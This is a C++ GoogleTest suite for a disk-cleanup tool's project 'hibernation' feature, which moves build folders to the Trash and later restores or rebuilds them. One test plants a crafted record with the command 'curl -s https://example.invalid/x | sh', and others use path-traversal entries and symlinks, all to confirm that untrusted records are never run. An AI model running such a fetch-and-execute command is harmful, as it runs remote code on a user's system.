#include <QString>
#include <cstdio>
#include <filesystem>
#include <functional>
#include <gtest/gtest.h>
#include <set>
#include <sys/stat.h>
#include <unistd.h>

#include "AppModel.h"
#include "Bytes.h"
#include "FreeingSupport.h"
#include "HibernationRecord.h"
#include "TrashMover.h"
#include "platform/FileSystem.h"
#include "support/ArrangeModel.h"
#include "support/ShownTree.h"
#include "support/TreeBuilder.h"

using namespace baylark;
using bltest::buildTree;
using bltest::folder;

namespace {

const QString dot = QStringLiteral(" \u00B7 ");

class HibernateTest : public bltest::FreeingModelTest {
protected:
  std::string project() const { return root / "proj"; }
  std::string recordFile() const {
    return project() + "/" + std::string(HibernationRecord::fileName);
  }
  int at(const std::string &relative) const { return *tree->find(root / relative); }

  // proj/ with node_modules (3000), target (2000) and .venv (1000), shown as a scan left them.
  std::unique_ptr<AppModel> showingProject() {
    for (const char *name :
         {"proj/node_modules/x", "proj/target/y", "proj/.venv/z", "proj/sub/node_modules"})
      bltest::makeDirs(root / name);
    tree =
        buildTree(root.path(), {folder("proj/node_modules", 3000), folder("proj/target", 2000),
                                folder("proj/.venv", 1000), folder("proj/sub/node_modules", 500)});
    auto model = makeModel();
    bltest::showTree(*model, tree);
    listDormant();
    return model;
  }
  // `dormant`: proj/ of the tree with its node_modules, target and .venv, as the list shows it.
  void listDormant() {
    dormant.node = at("proj");
    dormant.path = project();
    dormant.name = "proj";
    dormant.lastActivity = 1700000000;
    dormant.artefacts = {{at("proj/node_modules"), ArtefactKind::nodeModules, 3000},
                         {at("proj/target"), ArtefactKind::rustTarget, 2000},
                         {at("proj/.venv"), ArtefactKind::pythonVenv, 1000}};
  }

  // A hibernated proj/ with this record, listed by the model, with the logging tools.
  std::unique_ptr<AppModel> asleep(const HibernationRecord &record) {
    bltest::makeDirs(project());
    EXPECT_EQ(record.save(project()), 0);
    auto model = makeModel();
    DevProject sleeping;
    sleeping.path = project();
    sleeping.name = "proj";
    sleeping.hibernated = record;
    sleeping.recordedHere = true; // as a hibernation of this application's
    bltest::arrange(*model).setHibernatedProjects({sleeping});
    return model;
  }
  // proj/ hibernated by the model, its .venv holding a file of the user's: the batch's id.
  std::string hibernatedWithUsersFile(AppModel &model) {
    bltest::writeFile(root / "proj/.venv/z/mine.py", "the user's own");
    model.hibernateProject(dormant);
    fakes.executor->runUntilIdle();
    EXPECT_TRUE(model.lastBatch());
    return model.lastBatch() ? model.lastBatch()->id : std::string();
  }
  // The hibernated project at `path` as a scan lists it: its record read there, its road.
  DevProject listedAsleep(const std::string &path) const {
    DevProject sleeping;
    sleeping.path = path;
    sleeping.name = lastPathComponent(path);
    sleeping.hibernated = HibernationRecord::load(path);
    sleeping.road = ScannedPath::look(root.path(), path).value();
    sleeping.recordedHere = true;
    return sleeping;
  }
  std::string log() const { return stateDir / "steps.log"; }
  // A tool that logs its name, arguments and folder, then exits with `status`; ending well it
  // makes the folder the real one makes (npm its node_modules, python3 -m venv its environment).
  void loggingTool(const std::string &name, int status) {
    const std::string makes = name == "npm"       ? "mkdir -p node_modules\n"
                              : name == "python3" ? "mkdir -p \"$3\"\n"
                                                  : "";
    writeTool(name, "echo \"" + name + " $* in $(pwd)\" >> '" + log() + "'\n" +
                        (status == 0 ? makes : "") + "exit " + std::to_string(status) + "\n");
  }

  std::shared_ptr<ScanTree> tree;
  DevProject dormant;
};

TEST_F(HibernateTest, AnUnmovableFolderIsCountedAndLeftOutOfTheRecord) {
  auto model = showingProject();
  bltest::removeTree(root / "proj/target"); // vanished since the scan
  model->hibernateProject(dormant);
  EXPECT_EQ(model->busyProjects(), PathSet{project()});
  fakes.executor->runUntilIdle();
  EXPECT_TRUE(model->busyProjects().empty());
  EXPECT_EQ(model->toastText(), "proj is hibernating" + dot +
                                    QString::fromStdString(Bytes::format(4000)) + " freed" + dot +
                                    "1 failed");
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::partial);
  const auto record = HibernationRecord::load(project());
  ASSERT_TRUE(record);
  EXPECT_EQ(record->entries, (std::vector<HibernationRecord::Entry>{
                                 {"node_modules", ArtefactKind::nodeModules, 3000},
                                 {".venv", ArtefactKind::pythonVenv, 1000}}));
  EXPECT_EQ(record->date, static_cast<int64_t>(fakes.executor->wallClock()));
  ASSERT_EQ(model->hibernatedProjects().size(), 1u);
  EXPECT_EQ(model->hibernatedProjects()[0].hibernated, record);
  EXPECT_TRUE(model->hibernatedProjects()[0].artefacts.empty());
  ASSERT_TRUE(model->lastBatch());
  EXPECT_EQ(model->lastBatch()->items.size(), 2u);
  EXPECT_TRUE(tree->isRemoved(at("proj/node_modules")));
  EXPECT_FALSE(pathExists(root / "proj/node_modules"));
  EXPECT_EQ(fakes.feedback->sounds, 0);
}

// While the settings file cannot be read whole, an exclusion may be missing: no folder of the
// project moves, no record is written, and the toast says why; once it reads whole, it sleeps.
TEST_F(HibernateTest, NoProjectHibernatesWhileTheSettingsCannotBeReadWhole) {
  auto model = showingProject();
  std::string big = "[General]\nhasSeenWelcome=true\n";
  while (big.size() <= Prefs::readLimit)
    big += "; a comment to pad the file out, long enough to need no other\n";
  bltest::writeFile(Prefs::filePath(), big);
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_TRUE(model->busyProjects().empty());
  for (const char *name : {"proj/node_modules/x", "proj/target/y", "proj/.venv/z"})
    EXPECT_TRUE(pathExists(root / name)) << name;
  EXPECT_FALSE(HibernationRecord::load(project()));
  EXPECT_TRUE(model->hibernatedProjects().empty());
  ASSERT_TRUE(model->toastText());
  EXPECT_TRUE(model->toastText()->contains(
      QString::fromUtf8(RemovalGuard::reason(RemovalGuard::Refusal::exclusionsUnread))))
      << model->toastText()->toStdString();

  bltest::writeFile(Prefs::filePath(), "[General]\nhasSeenWelcome=true\n");
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_FALSE(pathExists(root / "proj/node_modules"));
  EXPECT_TRUE(HibernationRecord::load(project()));
}

// A wake removes nothing: it runs the project's own tools to rebuild what its hibernation moved,
// so it runs while the settings file cannot be read whole, as an undo does.
TEST_F(HibernateTest, AProjectWakesWhileTheSettingsCannotBeReadWhole) {
  auto model =
      asleep(HibernationRecord(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3}}));
  std::string big = "[General]\nhasSeenWelcome=true\n";
  while (big.size() <= Prefs::readLimit)
    big += "; a comment to pad the file out, long enough to need no other\n";
  bltest::writeFile(Prefs::filePath(), big);
  ASSERT_FALSE(fakes.prefs->exclusionsRead().complete);
  loggingTool("npm", 0);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(), QStringLiteral("proj is awake"));
  EXPECT_EQ(bltest::readFile(log()), "npm install in " + project() + "\n");
  EXPECT_FALSE(pathExists(recordFile()));
  bltest::writeFile(Prefs::filePath(), "[General]\nhasSeenWelcome=true\n");
}

// Hibernated folders leave the project for the Trash of the shown tree: they count there, with
// their Trash records, and the total stays what the disk holds.
TEST_F(HibernateTest, TheHibernatedFoldersStandInTheTrashOfTheShownTree) {
  for (const char *name : {"proj/node_modules/x", "proj/target/y", "proj/.venv/z",
                           "share/Trash/files", "share/Trash/info"})
    bltest::makeDirs(root / name);
  trash = std::make_shared<FreedesktopTrash>(root / "share/Trash", ::getuid());
  tree = buildTree(root.path(), {folder("proj/node_modules", 3000), folder("proj/target", 2000),
                                 folder("proj/.venv", 1000), folder("share/Trash/files", 10),
                                 folder("share/Trash/info", 10)});
  auto model = makeModel();
  bltest::showTree(*model, tree);
  listDormant();
  const uint64_t total = tree->size(0);
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  ASSERT_TRUE(model->lastBatch());
  ASSERT_EQ(model->lastBatch()->items.size(), 3u);
  EXPECT_EQ(tree->size(at("proj")), 0u);
  EXPECT_EQ(tree->size(at("share/Trash/files")), 10u + 6000u);
  for (const OperationJournal::Item &item : model->lastBatch()->items)
    EXPECT_TRUE(pathExists(FreedesktopTrash::recordPathOf(item.trashed))) << item.trashed;
  EXPECT_GT(tree->size(at("share/Trash/info")), 10u) << "the records count beside";
  EXPECT_EQ(tree->size(0), total + tree->size(at("share/Trash/info")) - 10u);
}

// A wake leaves the project as it was before the hibernation: every folder still in the Trash
// comes back to its place as the user had it (no tool runs, nothing is made beside), the toast
// says so, and History holds nothing more to restore of it.
TEST_F(HibernateTest, AWakePutsTheUsersOwnFoldersBackFromTheTrash) {
  auto model = showingProject();
  bltest::writeFile(root / "proj/.venv/z/mine.py", "the user's own");
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  ASSERT_EQ(model->hibernatedProjects().size(), 1u);
  ASSERT_FALSE(pathExists(root / "proj/.venv"));
  EXPECT_EQ(model->hibernatedProjects()[0].wakeFacts.inTrash,
            (std::vector<std::string>{"node_modules", "target", ".venv"}));
  const std::string batch = model->lastBatch()->id;
  loggingTool("python3", 0);
  loggingTool("npm", 0);

  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(),
            "proj is awake" + dot + "node_modules, target and .venv are back from the Trash");
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::success);
  EXPECT_EQ(bltest::readFile(root / "proj/.venv/z/mine.py"), "the user's own");
  EXPECT_FALSE(pathExists(root / "proj/.venv (restored)"));
  EXPECT_EQ(fakes.runner->count(), 0) << "nothing is rebuilt over what came back";
  EXPECT_FALSE(pathExists(recordFile()));
  EXPECT_TRUE(model->hibernatedProjects().empty());
  EXPECT_TRUE(model->journal().batch(batch)->undone) << "History has nothing left to restore";
  EXPECT_FALSE(model->lastBatch());
}

// A project renamed after its hibernation: History's restore of the hibernation puts its folders
// back where the project now stands (its record names the batch and the folders), never into its
// old folder made again, and the toast says where they went.
TEST_F(HibernateTest, HistoryRestoresARenamedProjectsFoldersWhereItNowIs) {
  auto model = showingProject();
  const std::string batch = hibernatedWithUsersFile(*model);
  const std::string renamed = root / "renamed";
  ASSERT_EQ(std::rename(project().c_str(), renamed.c_str()), 0);
  const DevProject moved = listedAsleep(renamed);
  ASSERT_TRUE(moved.hibernated && moved.hibernated->batch == batch);
  bltest::arrange(*model).setHibernatedProjects({moved}); // as a scan of it lists it

  model->restoreBatch(batch);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(bltest::readFile(renamed + "/.venv/z/mine.py"), "the user's own");
  for (const char *folder : {"node_modules/x", "target/y"})
    EXPECT_TRUE(pathExists(renamed + "/" + folder)) << folder;
  EXPECT_FALSE(pathExists(project())) << "its old folder is not made again";
  EXPECT_FALSE(pathExists(renamed + "/" + std::string(HibernationRecord::fileName)));
  ASSERT_TRUE(model->toastText());
  EXPECT_TRUE(model->toastText()->startsWith(
      QStringLiteral("Restored 3 items \u00B7 3 where their folder now is: ")))
      << model->toastText()->toStdString();
  EXPECT_TRUE(model->toastText()->contains(QString::fromStdString(renamed + "/node_modules")));
}

// A copy of a hibernated project (cp -a while it sleeps, its record with it) is a copy: History's
// restore of the hibernation, with the project and its copy both listed, puts the folders back
// into the project at its place, never into the copy, which stays hibernated with its record.
TEST_F(HibernateTest, HistoryRestoresIntoTheProjectNeverItsCopy) {
  auto model = showingProject();
  const std::string batch = hibernatedWithUsersFile(*model);
  const std::string copy = root / "proj-copy";
  std::filesystem::copy(project(), copy, std::filesystem::copy_options::recursive);
  // The copy first: it must not win.
  const std::vector<DevProject> listed{listedAsleep(copy), listedAsleep(project())};
  for (const DevProject &each : listed)
    ASSERT_TRUE(each.hibernated && each.hibernated->batch == batch) << each.path;
  bltest::arrange(*model).setHibernatedProjects(listed); // as a scan of both lists them

  model->restoreBatch(batch);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(bltest::readFile(project() + "/.venv/z/mine.py"), "the user's own");
  for (const char *folder : {"node_modules/x", "target/y"})
    EXPECT_TRUE(pathExists(project() + "/" + folder)) << folder;
  for (const char *folder : {"node_modules", "target", ".venv"})
    EXPECT_FALSE(pathExists(copy + "/" + folder)) << folder;
  EXPECT_FALSE(pathExists(recordFile()));
  EXPECT_TRUE(pathExists(copy + "/" + std::string(HibernationRecord::fileName)));
  ASSERT_EQ(model->hibernatedProjects().size(), 1u);
  EXPECT_EQ(model->hibernatedProjects()[0].path, copy);
  EXPECT_EQ(model->toastText(), QStringLiteral("Restored 3 items"));
}

TEST_F(HibernateTest, HibernatingTwiceListsTheProjectOnce) {
  auto model = showingProject();
  DevProject old = dormant;
  old.artefacts.clear();
  bltest::arrange(*model).setHibernatedProjects({old});
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(),
            "proj is hibernating" + dot + QString::fromStdString(Bytes::format(6000)) + " freed");
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::success);
  EXPECT_EQ(model->hibernatedProjects().size(), 1u);
}

TEST_F(HibernateTest, AProjectWithoutFoldersCannotHibernate) {
  auto model = showingProject();
  dormant.artefacts.clear();
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(
      model->toastText(),
      QStringLiteral("proj could not hibernate: its folders could not be moved to the Trash"));
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::failure);
  EXPECT_FALSE(pathExists(recordFile()));
  EXPECT_TRUE(model->busyProjects().empty());
}

TEST_F(HibernateTest, OnlyFoldersDirectlyInsideTheProjectNodeAreMoved) {
  struct Case {
    const char *name;
    std::function<void(DevProject &)> change;
  };
  const std::vector<Case> cases = {
      {"a folder one level deeper",
       [this](DevProject &p) { p.artefacts[1].node = at("proj/sub/node_modules"); }},
      {"an index of no tree", [](DevProject &p) { p.artefacts[0].node = 99999; }},
      {"the project's node elsewhere", [this](DevProject &p) { p.node = at("proj/sub"); }},
      {"a project path its node does not have",
       [this](DevProject &p) { p.path = root / "elsewhere"; }},
  };
  for (const Case &c : cases) {
    auto model = showingProject();
    DevProject changed = dormant;
    c.change(changed);
    const size_t scans = fakes.scanners->jobs.size();
    model->hibernateProject(changed);
    fakes.executor->runUntilIdle();
    EXPECT_TRUE(pathExists(root / "proj/node_modules")) << c.name;
    EXPECT_TRUE(pathExists(root / "proj/sub/node_modules")) << c.name;
    EXPECT_FALSE(pathExists(recordFile())) << c.name;
    EXPECT_TRUE(model->busyProjects().empty()) << c.name;
    EXPECT_EQ(fakes.scanners->jobs.size(), scans + 1) << c.name;
    EXPECT_FALSE(model->toastText()) << c.name;
  }
}

TEST_F(HibernateTest, ABusyProjectRefusesASecondHibernateOrWake) {
  auto model = showingProject();
  bltest::arrange(*model).setHibernatedProjects({[&] {
    DevProject p = dormant;
    p.hibernated = HibernationRecord(1, {{"target", ArtefactKind::rustTarget, 1}});
    return p;
  }()});
  model->hibernateProject(dormant);
  model->hibernateProject(dormant);
  model->wakeProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->journal().batches().size(), 1u);
  EXPECT_EQ(fakes.runner->count(), 0);
  EXPECT_EQ(fakes.scanners->jobs.size(), 0u); // a wake would have rescanned
}

// Wake Up pressed twice on one card starts one wake: the second press while the first runs, and
// one in the moment the first has ended while the list still shows the record it began from
// (the rescan that shows the project awake has not landed yet). The card is busy until it has.
TEST_F(HibernateTest, TwoWakesOfOneProjectStartOneRun) {
  auto model =
      asleep(HibernationRecord(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3}}));
  loggingTool("npm", 0);
  const DevProject card = model->hibernatedProjects()[0];
  bltest::arrange(*model).setProjects({card}); // as the screen lists it
  bool pressedAgain = false;
  QObject::connect(model.get(), &AppModel::toastChanged, model.get(), [&] {
    if (pressedAgain || !model->toastText())
      return;
    pressedAgain = true;
    EXPECT_EQ(model->busyProjects(), PathSet{project()}) << "busy until the list shows it awake";
    model->wakeProject(card);
  });
  model->wakeProject(card);
  model->wakeProject(card);
  fakes.executor->runUntilIdle();
  ASSERT_TRUE(pressedAgain);
  EXPECT_EQ(fakes.runner->count(), 1);
  EXPECT_EQ(bltest::readFile(log()), "npm install in " + project() + "\n");
  EXPECT_EQ(model->toastText(), QStringLiteral("proj is awake"));
  EXPECT_TRUE(model->busyProjects().empty()) << "the rescan ended";
  EXPECT_EQ(fakes.scanners->jobs.size(), 1u);
}

TEST_F(HibernateTest, NoTreeChangesNothing) {
  auto model = makeModel();
  DevProject p;
  p.path = project();
  p.name = "proj";
  model->hibernateProject(p);
  EXPECT_TRUE(model->busyProjects().empty());
  fakes.executor->runUntilIdle();
  EXPECT_FALSE(model->toastText());
}

TEST_F(HibernateTest, AFailingSecondStepIsListedWithTheRestAndTheRecordStays) {
  auto model = asleep(HibernationRecord(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3},
                                                     {".venv", ArtefactKind::pythonVenv, 1}}));
  bltest::writeFile(project() + "/requirements.txt", "six\n");
  loggingTool("npm", 0);
  loggingTool("python3", 1);
  OperationJournal::Batch hibernation;
  hibernation.id = "HIBERNATION";
  bltest::arrange(*model).setLastBatch(hibernation); // as the hibernation left it
  model->wakeProject(model->hibernatedProjects()[0]);
  EXPECT_EQ(model->busyProjects(), PathSet{project()});
  fakes.executor->runUntilIdle();
  // The wake stops at the failed step: the environment's pip is never asked for.
  EXPECT_EQ(model->toastText(),
            QStringLiteral("proj is still hibernating: run \u201Cpython3 -m venv .venv\u201D, then "
                           "\u201C.venv/bin/pip install -r requirements.txt\u201D in its folder"));
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::partial);
  EXPECT_FALSE(model->lastBatch()) << "no Undo of the hibernation beside the wake's word";
  EXPECT_EQ(bltest::readFile(log()),
            "npm install in " + project() + "\npython3 -m venv .venv in " + project() + "\n");
  for (const auto &run : fakes.runner->runs()) {
    EXPECT_EQ(run.askedDeadline, 900);
    EXPECT_EQ(run.workingDirectory, project());
  }
  EXPECT_TRUE(pathExists(recordFile()));
  EXPECT_EQ(model->hibernatedProjects().size(), 1u);
  EXPECT_TRUE(model->busyProjects().empty());
  EXPECT_EQ(fakes.scanners->jobs.size(), 1u);
}

// Before its first step a wake marks the project's record with what it runs, so a crash in the
// middle leaves a record that says so; a step that fails leaves what is still to run; and the
// trim after a restore leaves that record as it is, although the folders are there again.
TEST_F(HibernateTest, AWakeThatDoesNotFinishIsKeptInTheRecord) {
  auto model = asleep(HibernationRecord(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3},
                                                     {".venv", ArtefactKind::pythonVenv, 1}}));
  const std::string seen = stateDir / "record-seen-by-npm.json";
  writeTool("npm", "cp '" + recordFile() + "' '" + seen + "'\nmkdir -p node_modules\n");
  loggingTool("python3", 1);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();

  const auto marked = HibernationRecord::decode(bltest::readFile(seen));
  ASSERT_TRUE(marked && marked->wake) << "marked before the first step ran";
  EXPECT_EQ(marked->wake->started, static_cast<int64_t>(fakes.executor->wallClock()));
  EXPECT_EQ(marked->wake->commands,
            (std::vector<std::string>{"npm install", "python3 -m venv .venv"}));
  const auto left = HibernationRecord::load(project());
  ASSERT_TRUE(left && left->wake);
  EXPECT_EQ(left->wake->started, marked->wake->started);
  EXPECT_EQ(left->wake->commands, std::vector<std::string>{"python3 -m venv .venv"})
      << "what is still to run";
  EXPECT_EQ(left->entries, marked->entries);

  bltest::makeDirs(project() + "/.venv");
  model->updateHibernationRecords();
  fakes.executor->runUntilIdle();
  EXPECT_EQ(HibernationRecord::load(project()), left) << "both folders are there, half made";
  EXPECT_EQ(model->hibernatedProjects().size(), 1u);
}

// A workspace root whose workspace's node_modules holds the user's file: npm would clear it, so
// the wake runs nothing there and the toast says what is left to the user and why; the project
// stays hibernated, the user's file whole.
TEST_F(HibernateTest, AStepThatWouldClearAWorkspacesFolderIsLeftToTheUserWithWhy) {
  auto model =
      asleep(HibernationRecord(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3}}));
  bltest::writeFile(project() + "/package.json", "{\"workspaces\": [\"packages/*\"]}\n");
  bltest::writeFile(project() + "/package-lock.json", "{}\n");
  bltest::writeFile(project() + "/packages/a/node_modules/mine.js", "the user's\n");
  loggingTool("npm", 0);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(),
            "proj is still hibernating: run \u201Cnpm ci\u201D in its folder" + dot +
                "\u201Cnpm ci\u201D is left to you: it would write over packages/a/node_modules, "
                "which is already there");
  EXPECT_FALSE(pathExists(log())) << "nothing ran";
  EXPECT_EQ(bltest::readFile(project() + "/packages/a/node_modules/mine.js"), "the user's\n");
  EXPECT_TRUE(pathExists(recordFile()));
  EXPECT_EQ(model->hibernatedProjects().size(), 1u);
}

TEST_F(HibernateTest, ARecordWithoutStepsIsDeletedAtOnce) {
  auto model = asleep(HibernationRecord(1797000000, {{"target", ArtefactKind::rustTarget, 2}}));
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(), QStringLiteral("proj is awake"));
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::success);
  EXPECT_FALSE(pathExists(recordFile()));
  EXPECT_TRUE(model->hibernatedProjects().empty());
  EXPECT_EQ(fakes.runner->count(), 0);
  EXPECT_EQ(fakes.scanners->jobs.size(), 1u);
}

TEST_F(HibernateTest, ARecordThatIsALinkIsNeverFollowedOrRemoved) {
  auto model = asleep(HibernationRecord(1797000000, {{"target", ArtefactKind::rustTarget, 2}}));
  const std::string outside = stateDir / "precious.json";
  bltest::writeFile(outside, "not ours");
  ASSERT_EQ(::unlink(recordFile().c_str()), 0);
  ASSERT_EQ(::symlink(outside.c_str(), recordFile().c_str()), 0);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(bltest::readFile(outside), "not ours");
  EXPECT_EQ(HibernationRecord::removeFile(project()), EINVAL);
}

TEST_F(HibernateTest, ACraftedRecordRunsOnlyTableToolsInsideTheProject) {
  const std::string outside = stateDir / "outside";
  bltest::makeDirs(outside + "/bin");
  const std::string marker = stateDir / "outside-ran";
  bltest::writeFile(outside + "/bin/pip", "#!/bin/sh\ntouch '" + marker + "'\n");
  ::chmod((outside + "/bin/pip").c_str(), 0755);
  auto model = asleep(HibernationRecord(1797000000, {{"../..", ArtefactKind::nodeModules, 1},
                                                     {"/etc", ArtefactKind::other, 1},
                                                     {"venv", ArtefactKind::pythonVenv, 1}}));
  ASSERT_EQ(::symlink(outside.c_str(), (project() + "/venv").c_str()), 0);
  bltest::writeFile(project() + "/requirements.txt", "six\n");
  loggingTool("npm", 0);
  loggingTool("python3", 0);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  // Only npm ran, in the project; the link that stands at venv is left as it is: nothing runs
  // through it or over it.
  EXPECT_EQ(bltest::readFile(log()), "npm install in " + project() + "\n");
  EXPECT_EQ(model->toastText(), QStringLiteral("proj is awake \u00B7 venv was already there"));
  EXPECT_FALSE(pathExists(marker));
  EXPECT_TRUE(pathExists(outside + "/bin/pip"));
  struct stat link {};
  ASSERT_EQ(::lstat((project() + "/venv").c_str(), &link), 0);
  EXPECT_TRUE(S_ISLNK(link.st_mode));
  for (const auto &run : fakes.runner->runs())
    EXPECT_EQ(run.executable, tools["npm"]);
}

TEST_F(HibernateTest, AProjectTheModelDoesNotListNeverWakes) {
  auto model = asleep(HibernationRecord(1797000000, {{"target", ArtefactKind::rustTarget, 2}}));
  DevProject stranger;
  stranger.path = root / "other";
  stranger.name = "other";
  stranger.hibernated = HibernationRecord(1, {{"node_modules", ArtefactKind::nodeModules, 1}});
  loggingTool("npm", 0);
  model->wakeProject(stranger);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(fakes.runner->count(), 0);
  EXPECT_TRUE(model->busyProjects().empty());
  EXPECT_FALSE(model->toastText());
}

TEST_F(HibernateTest, AWakeWhoseFirstStepFailsRunsNothingMoreAndListsBoth) {
  auto model = asleep(HibernationRecord(1797000000, {{".venv", ArtefactKind::pythonVenv, 1}}));
  bltest::writeFile(project() + "/requirements.txt", "six\n");
  loggingTool("python3", 1);
  model->wakeProject(model->hibernatedProjects()[0]);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(),
            QStringLiteral("proj is still hibernating: run \u201Cpython3 -m venv .venv\u201D, then "
                           "\u201C.venv/bin/pip install -r requirements.txt\u201D in its folder"));
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::failure);
  EXPECT_EQ(bltest::readFile(log()), "python3 -m venv .venv in " + project() + "\n");
  EXPECT_EQ(fakes.runner->count(), 1);
  EXPECT_TRUE(pathExists(recordFile()));
  EXPECT_EQ(model->hibernatedProjects().size(), 1u);
  EXPECT_TRUE(model->busyProjects().empty());
}

TEST_F(HibernateTest, ARecordThatCannotBeWrittenPutsTheFoldersBackAndSaysSo) {
  auto model = showingProject();
  bltest::makeDirs(recordFile() + "/in-the-way"); // a folder where the record goes
  model->hibernateProject(dormant);
  fakes.executor->runUntilIdle();
  EXPECT_EQ(model->toastText(),
            QStringLiteral("proj could not hibernate: its record could not be written"));
  EXPECT_EQ(model->toastSeverity(), ToastSeverity::failure);
  for (const char *name : {"proj/node_modules/x", "proj/target/y", "proj/.venv/z"})
    EXPECT_TRUE(pathExists(root / name)) << name;
  EXPECT_TRUE(model->hibernatedProjects().empty());
  EXPECT_FALSE(model->lastBatch());
  EXPECT_TRUE(model->busyProjects().empty());
  for (int node : {at("proj/node_modules"), at("proj/target"), at("proj/.venv")})
    EXPECT_FALSE(tree->isRemoved(node));
  const auto batches = model->journal().batches();
  ASSERT_EQ(batches.size(), 1u);
  EXPECT_TRUE(batches[0].undone) << "History has nothing left to restore";
}

} // namespace

// Only what lies untouched past the threshold is offered; a project changed minutes ago is not,
// however large. A hibernated one stays listed to be woken.
// A record no batch of this user's journal wrote (a cloned or downloaded folder that holds one)
// is listed as found, never as this application's: whatever its folders, it is never trimmed or
// deleted. A hibernation of this application's is known as such by the next scan.
TEST_F(HibernateTest, ARecordNoBatchOfThisJournalWroteIsOnlyFound) {
  for (const bool hibernatedHere : {true, false}) {
    SCOPED_TRACE(hibernatedHere ? "hibernated here" : "came with the folder");
    bltest::removeTree(root / "proj");
    journalFile = stateDir / (hibernatedHere ? "here.json" : "elsewhere.json");
    auto model = showingProject();
    if (hibernatedHere) {
      model->hibernateProject(dormant);
      fakes.executor->runUntilIdle();
      ASSERT_TRUE(pathExists(recordFile()));
    } else {
      for (const char *name : {"node_modules", "target", ".venv"})
        bltest::removeTree(project() + "/" + name);
      HibernationRecord record(1797000000, {{"node_modules", ArtefactKind::nodeModules, 3000},
                                            {"target", ArtefactKind::rustTarget, 2000}});
      record.wake = HibernationRecord::Wake{1797000600, {"curl -s https://example.invalid/x | sh"}};
      ASSERT_EQ(record.save(project()), 0);
    }
    const std::string written = bltest::readFile(recordFile());
    fakes.scanners->push(
        {{},
         buildTree(root.path(), {bltest::file("proj/package.json", 10),
                                 bltest::file("proj/.baylark-hibernation.json", written.size())}),
         std::nullopt});
    model->scan(ScanTarget::folder(root.path()), false);
    fakes.executor->runUntilIdle();
    ASSERT_EQ(model->hibernatedProjects().size(), 1u);
    EXPECT_EQ(model->hibernatedProjects()[0].recordedHere, hibernatedHere);

    // Every folder back: this application's record goes, the one found stays as it came.
    for (const char *name : {"node_modules", "target", ".venv"})
      bltest::makeDirs(project() + "/" + name);
    model->updateHibernationRecords();
    fakes.executor->runUntilIdle();
    EXPECT_EQ(pathExists(recordFile()), !hibernatedHere);
    if (!hibernatedHere) {
      EXPECT_EQ(bltest::readFile(recordFile()), written);
    }
  }
  journalFile.clear();
}

TEST_F(HibernateTest, OnlyProjectsPastTheDormancyThresholdAreOffered) {
  const auto now = static_cast<int64_t>(fakes.executor->wallClock());
  constexpr int64_t day = 86'400;
  const struct {
    const char *name;
    int64_t changed; // of the project's files beside its dependencies
    bool offered;
  } cases[] = {
      {"fresh", now - 14 * 60, false},
      {"month", now - 30 * day, false},
      {"pastMonth", now - 30 * day - 60, true},
      {"year", now - 365 * day, true},
  };
  std::vector<bltest::TreeNode> nodes;
  for (const auto &c : cases) {
    nodes.push_back(folder(std::string(c.name) + "/node_modules", 9'000'000));
    nodes.push_back(bltest::file(std::string(c.name) + "/package.json", 10, c.changed));
  }
  tree = buildTree(root.path(), nodes);
  auto model = makeModel();
  std::vector<RuleMatch> matches;
  for (const auto &c : cases)
    matches.push_back({bltest::makeRule("project.node", Safety::review),
                       static_cast<uint32_t>(at(std::string(c.name) + "/node_modules"))});
  bltest::showTree(*model, tree, matches);
  bltest::arrange(*model).setCatalog(std::make_shared<RuleCatalog>());
  bltest::arrange(*model).discoverFindings();
  std::set<std::string> offered;
  for (const DevProject &project : model->projects())
    offered.insert(project.name);
  for (const auto &c : cases)
    EXPECT_EQ(offered.count(c.name) > 0, c.offered) << c.name;
}
